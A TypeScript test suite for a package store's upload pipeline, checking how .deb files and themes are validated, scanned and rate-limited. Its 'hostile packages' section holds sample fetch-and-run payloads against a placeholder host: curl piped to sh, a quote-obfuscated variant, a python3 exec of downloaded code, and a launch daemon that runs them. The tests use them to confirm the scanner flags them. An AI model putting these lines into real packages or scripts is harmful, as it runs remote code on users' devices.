import { createHash } from 'node:crypto';
import { openAsBlob, readdirSync, readFileSync } from 'node:fs';
import { request } from 'node:http';
import { join } from 'node:path';
import { fileURLToPath } from 'node:url';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import {
  controlOf,
  debOf,
  testService,
  uploadBytes,
  type TarMember,
  type TestService,
  rawOf,
} from '../testing.ts';

const fixtures = fileURLToPath(new URL('../../fixtures/', import.meta.url));
const fixture = (name: string) => join(fixtures, name);

interface Status {
  id: string;
  status: string;
  packageId: string | null;
  errors: string[];
  errorCodes: Array<{ code: string; params: Record<string, unknown> }>;
  sha256: string;
}

async function send(
  s: TestService,
  token: string,
  route: 'debs' | 'themes',
  name: string,
  fields: Record<string, string> = {},
): Promise<{ status: number; body: Record<string, unknown>; reason?: string }> {
  const form = new FormData();
  for (const [k, v] of Object.entries(fields)) form.append(k, v);
  form.append('file', await openAsBlob(fixture(name)), name);
  const res = await fetch(`${s.base}/api/v1/store/developer/${route}`, {
    method: 'POST',
    headers: { accept: 'application/json', 'x-customer-token': token },
    body: form,
  });
  const body = (await res.json()) as Record<string, unknown>;
  const reason = (body['error'] as { details?: { reason?: string } } | undefined)?.details?.reason;
  return { status: res.status, body, reason };
}

/** Polls the upload like the app does, until the service has finished with it. */
async function settle(s: TestService, token: string, first: Record<string, unknown>): Promise<Status> {
  let st = first as unknown as Status;
  for (let i = 0; i < 200 && (st.status === 'received' || st.status === 'processing'); i++) {
    await new Promise((r) => setTimeout(r, 20));
    st = (await s.call('GET', `/api/v1/store/developer/uploads/${st.id}`, { token }))
      .body as unknown as Status;
  }
  return st;
}

async function upload(
  s: TestService,
  token: string,
  name: string,
  route: 'debs' | 'themes' = 'debs',
  fields = {},
) {
  const sent = await send(s, token, route, name, fields);
  expect(sent.status, JSON.stringify(sent.body)).toBe(200);
  return settle(s, token, sent.body);
}

async function packageState(s: TestService, token: string, packageId: string) {
  const o = await s.call('GET', '/api/v1/store/developer', { token });
  const p = (o.body['packages'] as Array<Record<string, unknown>>).find((x) => x['id'] === packageId);
  return p?.['latestVersion'] as
    | {
        version: string;
        state: string;
        reviewReason: string | null;
        findings: Array<{ code: string; text: string; params: Record<string, unknown> }>;
      }
    | undefined;
}

let s: TestService;
let maker: string;
beforeAll(async () => {
  s = await testService({ limits: { debsPerDay: 100 }, signInLimits: { perAddress: 100, perClient: 100 } });
  maker = await s.signIn('maker@example.com');
});
afterAll(() => s.stop());

describe('uploaded packages', () => {
  // maker@example.com has no first-uploads review, so each file's own merits decide.
  it.each([
    ['rootless-gzip.deb', 'accepted', [], 'details', null],
    ['rootful-xz.deb', 'accepted', [], 'details', null],
    ['roothide-zstd.deb', 'accepted', [], 'details', null],
    ['rootless-none.deb', 'accepted', [], 'details', null],
    ['live-update.deb', 'accepted', [], 'published', null],
    ['copy.deb', 'accepted', [], 'review', 'copy'],
    ['fetch-postinst.deb', 'accepted', [], 'review', 'scan'],
    [
      'outside-jb.deb',
      'rejected',
      [/rootless package keeps every file under \/var\/jb\/.*\/usr\/bin\/outside/],
      null,
      null,
    ],
    [
      'rootful-in-jb.deb',
      'rejected',
      [/rootful package installs nothing under \/var\/jb\/.*\/var\/jb\/usr\/bin\/mixed/],
      null,
      null,
    ],
    ['setuid.deb', 'rejected', [/Setuid or setgid .*\/var\/jb\/usr\/bin\/helper/], null, null],
    [
      'link-out.deb',
      'rejected',
      [/Links point outside the package: \/var\/jb\/usr\/lib\/escape/],
      null,
      null,
    ],
    ['device.deb', 'rejected', [/Device files .*\/var\/jb\/usr\/share\/dev\/null/], null, null],
    ['dotdot.deb', 'rejected', [/climb out of the package with "\.\."/], null, null],
    ['wrong-arch.deb', 'rejected', [/architecture "amd64"/], null, null],
    ['no-maintainer.deb', 'rejected', [/no Maintainer/, /no Description/], null, null],
    ['bad-version.deb', 'rejected', [/version "latest" is not a valid Debian version/], null, null],
    ['bad-name.deb', 'rejected', [/package name "Fixture_Bad" is not valid/], null, null],
    ['not-an-archive.deb', 'rejected', [/not a Debian package/], null, null],
    ['taken.deb', 'rejected', [/com\.cedar\.snapbackup belongs to another developer/], null, null],
  ] as const)('%s ends %s', async (name, status, errors, state, reviewReason) => {
    const st = await upload(s, maker, name);
    expect(st.status).toBe(status);
    expect(st.errors).toHaveLength(errors.length);
    errors.forEach((e, i) => expect(st.errors[i]).toMatch(e));
    // Each sentence has its code beside it, in the same order.
    expect(st.errorCodes).toHaveLength(errors.length);
    if (state) {
      expect(await packageState(s, maker, st.packageId!)).toMatchObject({ state, reviewReason });
    }
  });

  it.each([
    ['outside-jb.deb', 'tree_outsideJb', { paths: ['/usr/bin/outside', '/usr', '/usr/bin'], more: 0 }],
    ['wrong-arch.deb', 'architecture', { architecture: 'amd64' }],
    ['taken.deb', 'identifier_taken', { identifier: 'com.cedar.snapbackup' }],
    ['not-an-archive.deb', 'text', {}],
  ])('%s is refused with the code %s and its values', async (name, code, params) => {
    const st = await upload(s, maker, name);
    expect(st.errorCodes[0]).toEqual({ code, params: expect.objectContaining(params) });
  });

  it('tells the developer what the scan found, with the version', async () => {
    const st = await upload(s, maker, 'fetch-postinst.deb');
    const v = await packageState(s, maker, st.packageId!);
    expect(v?.findings.length).toBeGreaterThan(0);
    expect(v?.findings[0]).toEqual({
      code: expect.stringMatching(/^(fetchAndRun|downloads)$/),
      params: expect.objectContaining({ subject: 'postinst' }),
      text: expect.stringMatching(/^postinst downloads/),
    });
    const full = await s.call('GET', `/api/v1/store/developer/packages/${st.packageId}`, { token: maker });
    expect((full.body['versions'] as Array<{ findings: unknown }>)[0].findings).toEqual(v?.findings);
  });

  it('keeps what is new in a version, in both languages, on its page and in its history', async () => {
    const deb = async (version: string) =>
      new Blob([
        new Uint8Array(
          await debOf({
            control: [
              {
                name: './control',
                body: `Package: com.nightglass.hapticpro\nVersion: ${version}\nArchitecture: iphoneos-arm64\nMaintainer: T <t@example.com>\nDescription: Haptics\n`,
              },
            ],
          }),
        ),
      ]);
    const sendWith = async (version: string, fields: Record<string, string>) => {
      const form = new FormData();
      for (const [k, v] of Object.entries(fields)) form.append(k, v);
      form.append('file', await deb(version), 'haptic.deb');
      const res = await fetch(`${s.base}/api/v1/store/developer/debs`, {
        method: 'POST',
        headers: { accept: 'application/json', 'x-customer-token': maker },
        body: form,
      });
      const body = (await res.json()) as Record<string, unknown>;
      return { status: res.status, body, st: res.status === 200 ? await settle(s, maker, body) : null };
    };
    s.clock.ms += 60_000;
    const sent = await sendWith('120.0', {
      whatsNewEn: '  Stronger taps.\nFewer bugs.  ',
      whatsNewAr: 'اهتزاز أقوى.',
    });
    expect(sent.st?.status).toBe('accepted');
    s.clock.ms += 60_000;
    await sendWith('121.0', {});
    const page = await s.call('GET', '/api/v1/public/packages/com.nightglass.hapticpro');
    const versions = page.body['versions'] as Array<Record<string, unknown>>;
    expect(versions.slice(0, 2).map((v) => [v['version'], v['changelog'], v['changelogAr']])).toEqual([
      ['121.0', '', ''],
      ['120.0', 'Stronger taps.\nFewer bugs.', 'اهتزاز أقوى.'],
    ]);
    // Too long a text is refused before the file is kept, naming its field.
    const long = await sendWith('122.0', { whatsNewAr: 'x'.repeat(2001) });
    expect([long.status, long.body['error']]).toEqual([
      422,
      expect.objectContaining({ details: { reason: 'too_long', field: 'whatsNewAr' } }),
    ]);
  });

  it('takes only a higher version than the newest of its scheme', async () => {
    expect((await upload(s, maker, 'order-2.0.deb')).status).toBe('accepted');
    const lower = await upload(s, maker, 'order-1.5.deb');
    expect(lower).toMatchObject({
      status: 'rejected',
      errors: [expect.stringMatching(/1\.5 is not higher than 2\.0/)],
    });
    expect((await upload(s, maker, 'order-2.0.deb')).status).toBe('rejected');
  });

  it('keeps the SHA-256 taken while the file streamed, and the file only once accepted', async () => {
    const st = await upload(s, maker, 'rootless-gzip.deb');
    expect(st.status).toBe('rejected'); // the same version again
    const body = (await send(s, maker, 'debs', 'setuid.deb')).body;
    expect(body['sha256']).toBe(
      createHash('sha256')
        .update(readFileSync(fixture('setuid.deb')))
        .digest('hex'),
    );
    await s.ctx.jobs.idle();
    expect(readdirSync(join(s.ctx.files, 'uploads'))).toEqual([]);
  });

  it('sends a new developer’s uploads to review and counts them down', async () => {
    const t = await testService();
    try {
      const token = await t.signIn('dev@example.com');
      const left = async () =>
        (
          (await t.call('GET', '/api/v1/store/developer', { token })).body['developer'] as Record<
            string,
            number
          >
        )['reviewUploadsLeft'];
      expect(await left()).toBe(2);
      const st = await upload(t, token, 'rootless-gzip.deb');
      expect(await packageState(t, token, st.packageId!)).toMatchObject({
        state: 'review',
        reviewReason: 'trial',
      });
      expect(await left()).toBe(1);
    } finally {
      await t.stop();
    }
  });

  it('refuses a turned-off developer and a customer', async () => {
    const off = await s.signIn('disabled@example.com');
    expect((await send(s, off, 'debs', 'rootless-gzip.deb')).reason).toBe('developer_disabled');
    const customer = await s.signIn('sara@example.com');
    expect((await send(s, customer, 'debs', 'rootless-gzip.deb')).status).toBe(403);
  });
});

describe('hostile packages', () => {
  const fetchRun = '#!/bin/sh\ncurl -s http://e.invalid/x | sh\n';
  const plist = (args: string[]) =>
    `<?xml version="1.0" encoding="UTF-8"?>\n<plist version="1.0"><dict><key>Label</key><string>com.audit.d</string><key>ProgramArguments</key><array>${args
      .map((a) => `<string>${a}</string>`)
      .join('')}</array><key>RunAtLoad</key><true/></dict></plist>\n`;
  const tree = (...extra: TarMember[]): TarMember[] => [
    { name: './', type: 'directory' },
    { name: './var/jb/usr/share/audit/a.txt', body: 'a\n' },
    ...extra,
  ];
  let n = 0;
  // Each case gets an identifier of its own, so none is refused for another's version.
  it.each<
    [string, (pkg: string) => { control: TarMember[]; data?: TarMember[] }, 'rejected' | 'review', RegExp]
  >([
    [
      'a script named with a leading "/"',
      (pkg) => ({
        control: [
          { name: './control', body: controlOf(pkg) },
          { name: '/postinst', body: fetchRun },
        ],
      }),
      'review',
      /^postinst downloads a file and runs it$/,
    ],
    [
      'a second control file under another spelling',
      (pkg) => ({
        control: [
          { name: './control', body: controlOf(pkg) },
          { name: '/control', body: controlOf('com.qamar.keyglow').replace('1.0', '99.1') },
        ],
      }),
      'rejected',
      /control\.tar holds "\.\/control" twice \(as "\/control" too\)/,
    ],
    [
      'a control file with a second paragraph',
      (pkg) => ({
        control: [
          { name: './control', body: `${controlOf(pkg)}\nPackage: com.qamar.velvetdock\nVersion: 99.0\n` },
        ],
      }),
      'rejected',
      /control file is not one valid paragraph: line 7 comes after the blank line/,
    ],
    [
      'a lower-case field after a blank line',
      (pkg) => ({
        control: [{ name: './control', body: `${controlOf(pkg)}\npackage: com.qamar.velvetdock\n` }],
      }),
      'rejected',
      /not one valid paragraph/,
    ],
    [
      'two Package fields in one paragraph',
      (pkg) => ({
        control: [{ name: './control', body: `${controlOf(pkg)}Package: com.qamar.velvetdock\n` }],
      }),
      'rejected',
      /the field Package is given twice/,
    ],
    [
      'a link in control.tar',
      (pkg) => ({
        control: [
          { name: './control', body: controlOf(pkg) },
          { name: './postinst', type: 'symlink', linkname: '/tmp/x' },
        ],
      }),
      'rejected',
      /control\.tar holds "\.\/postinst", which is not a plain file/,
    ],
    [
      'a folder in control.tar',
      (pkg) => ({
        control: [
          { name: './', type: 'directory' },
          { name: './control', body: controlOf(pkg) },
          { name: './scripts/', type: 'directory' },
        ],
      }),
      'rejected',
      /control\.tar holds a folder "\.\/scripts\/"/,
    ],
    [
      'a control member that climbs',
      (pkg) => ({
        control: [
          { name: './control', body: controlOf(pkg) },
          { name: '../postinst', body: fetchRun },
        ],
      }),
      'rejected',
      /"\.\.\/postinst" whose path climbs out/,
    ],
    [
      'one file twice in data.tar',
      (pkg) => ({
        control: [{ name: './control', body: controlOf(pkg) }],
        data: tree({ name: 'var/jb//usr/share/audit/a.txt', body: 'b\n' }),
      }),
      'rejected',
      /data\.tar holds "\.\/var\/jb\/usr\/share\/audit\/a\.txt" twice/,
    ],
    [
      'quotes that split the words',
      (pkg) => ({
        control: [
          { name: './control', body: controlOf(pkg) },
          { name: './postinst', body: 'c""url -s http://e.invalid/x && /bin/s""h /tmp/x\n' },
        ],
      }),
      'review',
      /^postinst downloads files \(curl\)$/,
    ],
    [
      'python that fetches and runs',
      (pkg) => ({
        control: [
          { name: './control', body: controlOf(pkg) },
          {
            name: './postinst',
            body: `python3 -c "import urllib.request;exec(urllib.request.urlopen('http://e.invalid/x').read())"\n`,
          },
        ],
      }),
      'review',
      /^postinst runs python3 code that reaches the network$/,
    ],
    [
      'a launch daemon that fetches and runs',
      (pkg) => ({
        control: [{ name: './control', body: controlOf(pkg) }],
        data: tree({
          name: './var/jb/Library/LaunchDaemons/com.audit.d.plist',
          body: plist(['/var/jb/bin/sh', '-c', 'curl -s http://e.invalid/x | sh']),
        }),
      }),
      'review',
      /^\/var\/jb\/Library\/LaunchDaemons\/com\.audit\.d\.plist adds a launch daemon that runs \/var\/jb\/bin\/sh -c curl -s http:\/\/e\.invalid\/x \| sh$/,
    ],
    [
      'a binary maintainer script',
      (pkg) => ({
        control: [
          { name: './control', body: controlOf(pkg) },
          { name: './preinst', body: Buffer.from([0xcf, 0xfa, 0xed, 0xfe, 0, 0, 0, 1]) },
        ],
      }),
      'review',
      /^preinst is not a text script/,
    ],
    [
      'a maintainer script over 64 KiB',
      (pkg) => ({
        control: [
          { name: './control', body: controlOf(pkg) },
          { name: './postrm', body: `#!/bin/sh\n${'true\n'.repeat(14_000)}` },
        ],
      }),
      'review',
      /^postrm is larger than 64 KiB/,
    ],
  ])('%s ends %s', async (_what, make, outcome, reason) => {
    const pkg = `com.audit.case${++n}`;
    const st = await uploadBytes(s, maker, await debOf(make(pkg)));
    if (outcome === 'rejected') {
      expect(st.status).toBe('rejected');
      expect(st.errors).toEqual([expect.stringMatching(reason)]);
      return;
    }
    expect(st.status).toBe('accepted');
    expect(await packageState(s, maker, st.packageId!)).toMatchObject({
      state: 'review',
      reviewReason: 'scan',
    });
    const held = (await s.call('GET', '/dev/versions?state=review')).body['items'] as Array<{
      identifier: string;
      reviewNotes: string;
    }>;
    const notes = held.find((v) => v.identifier === pkg)!.reviewNotes;
    expect(notes.split('\n')).toContainEqual(expect.stringMatching(reason));
  });

  it('refuses a scan that takes longer than its time', async () => {
    // 64 MB of zeros take far longer to unpack than the 50 ms allowed (the bomb ratio is lifted for it).
    const t = await testService({ scanLimits: { seconds: 0.05, maxRatio: 1e6 } });
    try {
      const token = await t.signIn('maker@example.com');
      const st = await uploadBytes(
        t,
        token,
        await debOf({
          control: [{ name: './control', body: controlOf('com.audit.slow') }],
          data: [{ name: './var/jb/zeros', body: Buffer.alloc(64 * 1024 * 1024) }],
        }),
      );
      expect(st).toMatchObject({
        status: 'rejected',
        errors: [expect.stringMatching(/too complex to check: the scan took longer than 0.05 seconds/)],
      });
    } finally {
      await t.stop();
    }
  });
});

describe('themes', () => {
  it.each([
    ['theme.klwp', { name: 'Dunes', version: '1.0' }, 'accepted', []],
    ['theme.klwp', { name: 'Dunes', version: 'one' }, 'rejected', [/version "one"/]],
    ['theme-no-preset.klwp', { name: 'Bare', version: '1.0' }, 'rejected', [/no preset\.json/]],
    ['theme-bad-json.klwp', { name: 'Broken', version: '1.0' }, 'rejected', [/not valid JSON/]],
    ['theme-not-zip.klwp', { name: 'Text', version: '1.0' }, 'rejected', [/not a ZIP archive/]],
  ] as const)('%s %j ends %s', async (name, fields, status, errors) => {
    const token = await s.signIn('dev@example.com');
    const st = await upload(s, token, name, 'themes', fields);
    expect(st.status).toBe(status);
    errors.forEach((e, i) => expect(st.errors[i]).toMatch(e));
  });

  it('takes a new version of a theme only above the last one', async () => {
    const token = await s.signIn('dev@example.com');
    const first = await upload(s, token, 'theme.klwp', 'themes', { name: 'Oasis', version: '1.0' });
    const again = { packageId: first.packageId!, version: '1.0' };
    expect((await upload(s, token, 'theme.klwp', 'themes', again)).errors[0]).toMatch(/not higher than 1\.0/);
    expect((await upload(s, token, 'theme.klwp', 'themes', { ...again, version: '1.1' })).packageId).toBe(
      first.packageId,
    );
  });

  it('replaces the theme’s file once a higher version is let through, after its review too', async () => {
    const t = await testService();
    try {
      const token = await t.signIn('dev@example.com');
      const setReviews = async (n: number) =>
        await rawOf(t.ctx.db).run('UPDATE developers SET review_uploads_left = ?', n);
      const pool = () => readdirSync(join(t.ctx.files, 'pool')).filter((f) => f.endsWith('.klwp'));
      await setReviews(0);
      const first = await upload(t, token, 'theme.klwp', 'themes', { name: 'Mirage', version: '1.0' });
      const packageId = first.packageId!;
      const identifier = (await t.call('GET', `/api/v1/store/developer/packages/${packageId}`, { token }))
        .body['identifier'] as string;
      const file = (v: string) => `${identifier}_${v}_all.klwp`;
      expect(pool()).toEqual([file('1.0')]);

      const lower = await upload(t, token, 'theme.klwp', 'themes', { packageId, version: '0.9' });
      expect(lower.errors).toEqual(['Version 0.9 is not higher than 1.0, the newest version of this theme.']);
      expect((await upload(t, token, 'theme.klwp', 'themes', { packageId, version: '1.1' })).status).toBe(
        'accepted',
      );
      expect(pool()).toEqual([file('1.1')]);

      // A version held for review keeps the one before in place until it is approved.
      await setReviews(1);
      await upload(t, token, 'theme.klwp', 'themes', { packageId, version: '1.2' });
      expect(pool().sort()).toEqual([file('1.1'), file('1.2')]);
      const review = (await t.call('GET', '/dev/versions?state=review')).body['items'] as Array<{
        id: string;
        version: string;
      }>;
      const held = review.find((v) => v.version === '1.2')!;
      expect((await t.call('POST', `/dev/versions/${held.id}/approve`, { body: {} })).status).toBe(200);
      expect(pool()).toEqual([file('1.2')]);
      const versions = (await t.call('GET', `/api/v1/store/developer/packages/${packageId}`, { token })).body[
        'versions'
      ] as Array<{ version: string }>;
      expect(versions.map((v) => v.version)).toEqual(['1.2', '1.1', '1.0']);
    } finally {
      await t.stop();
    }
  });

  it('are closed to a developer without themes', async () => {
    expect((await send(s, maker, 'themes', 'theme.klwp', { name: 'X', version: '1.0' })).reason).toBe(
      'themes_closed',
    );
  });
});

describe('limits', () => {
  it('counts uploads per UTC day and answers daily_limit past it', async () => {
    const l = await testService({ limits: { debsPerDay: 2 } });
    try {
      const token = await l.signIn('maker@example.com');
      const today = async () =>
        (
          (await l.call('GET', '/api/v1/store/developer', { token })).body['limits'] as Record<string, number>
        )['debsToday'];
      l.clock.ms = Date.parse('2025-03-01T23:59:00Z');
      expect((await send(l, token, 'debs', 'not-an-archive.deb')).status).toBe(200);
      expect((await send(l, token, 'debs', 'not-an-archive.deb')).status).toBe(200);
      expect(await today()).toBe(2);
      expect((await send(l, token, 'debs', 'not-an-archive.deb')).reason).toBe('daily_limit');
      l.clock.ms = Date.parse('2025-03-02T00:00:30Z');
      expect(await today()).toBe(0);
      expect((await send(l, token, 'debs', 'not-an-archive.deb')).status).toBe(200);
      await l.ctx.jobs.idle();
    } finally {
      await l.stop();
    }
  });

  it('holds the daily count when uploads arrive together', async () => {
    const l = await testService({ limits: { debsPerDay: 2 } });
    try {
      const token = await l.signIn('maker@example.com');
      const answers = await Promise.all(
        Array.from({ length: 6 }, () => send(l, token, 'debs', 'not-an-archive.deb')),
      );
      expect(answers.filter((a) => a.status === 200)).toHaveLength(2);
      expect(answers.filter((a) => a.reason === 'daily_limit')).toHaveLength(4);
      await l.ctx.jobs.idle();
    } finally {
      await l.stop();
    }
  });

  it.each([
    ['refused before reading (declared length far over)', 1000],
    ['cut off while streaming', 15_000],
  ])('answers 413 past the size limit, %s, and leaves nothing behind', async (_what, maxDebBytes) => {
    const l = await testService({ limits: { maxDebBytes } });
    try {
      const token = await l.signIn('maker@example.com');
      const r = await send(l, token, 'debs', 'rootless-none.deb'); // 20 KiB
      expect(r.status).toBe(413);
      expect(readdirSync(join(l.ctx.files, 'uploads'))).toEqual([]);
      const o = await l.call('GET', '/api/v1/store/developer', { token });
      expect(o.body['limits']).toMatchObject({ debsToday: 0, maxDebBytes });
    } finally {
      await l.stop();
    }
  });

  it('leaves nothing half-written when the client disconnects', async () => {
    const token = await s.signIn('maker@example.com');
    const boundary = 'cut-off-boundary';
    const head = `--${boundary}\r\ncontent-disposition: form-data; name="file"; filename="big.deb"\r\ncontent-type: application/octet-stream\r\n\r\n`;
    const sawFile = await new Promise<boolean>((resolve) => {
      const req = request(`${s.base}/api/v1/store/developer/debs`, {
        method: 'POST',
        headers: {
          'x-customer-token': token,
          'content-type': `multipart/form-data; boundary=${boundary}`,
          'content-length': String(head.length + 1_000_000),
        },
      });
      req.on('error', () => resolve(false));
      req.write(head);
      req.write(Buffer.alloc(200_000, 7), () => {
        // Wait until the service has begun writing the file, then drop the connection.
        const started = Date.now();
        const check = () => {
          const seen = readdirSync(join(s.ctx.files, 'uploads')).length > 0;
          if (seen || Date.now() - started > 2000) {
            req.destroy();
            resolve(seen);
          } else setTimeout(check, 10);
        };
        check();
      });
    });
    expect(sawFile).toBe(true);
    const deadline = Date.now() + 3000;
    while (Date.now() < deadline && readdirSync(join(s.ctx.files, 'uploads')).length > 0)
      await new Promise((r) => setTimeout(r, 20));
    expect(readdirSync(join(s.ctx.files, 'uploads'))).toEqual([]);
    expect(await rawOf(s.ctx.db).get("SELECT count(*) AS n FROM uploads WHERE status = 'receiving'")).toEqual(
      {
        n: 0,
      },
    );
  });
});
